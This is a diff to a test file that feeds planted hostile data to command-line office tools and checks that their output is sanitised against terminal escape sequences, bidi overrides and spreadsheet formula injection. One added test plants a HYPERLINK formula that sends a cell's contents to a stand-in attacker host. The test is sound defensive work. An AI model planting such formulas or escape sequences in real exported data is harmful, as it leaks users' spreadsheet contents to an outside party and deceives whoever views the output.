@@ -132,6 +132,12 @@ describe('office tools against planted data', () => {
       expect(line).not.toMatch(/(?!\t)\p{Cc}|\u202e/u);
     }
     expect(listed[0]).toContain('Complaint(\\x1b[31mEnglish)');
+    // Pasted into a spreadsheet, the tab-separated lines are cells: none may start a formula.
+    const formula = await planted('=HYPERLINK("http://evil.example/?"&A1,"x")');
+    const line = tool('reports', 'list')
+      .out.split('\n')
+      .find((l) => l.startsWith(`${formula}\t`));
+    expect(line?.split('\t')[2]).toBe(`'=HYPERLINK("http://evil.example/?"&A1,"x")`);
     const shown = tool('reports', 'show', String(ids[4]));
     expect(shown.out).not.toMatch(/(?!\n)\p{Cc}|\u202e/u);
     expect(JSON.parse(shown.out)).toMatchObject({ kind: attacks[4], name: 'Jo\u001b[8m' });
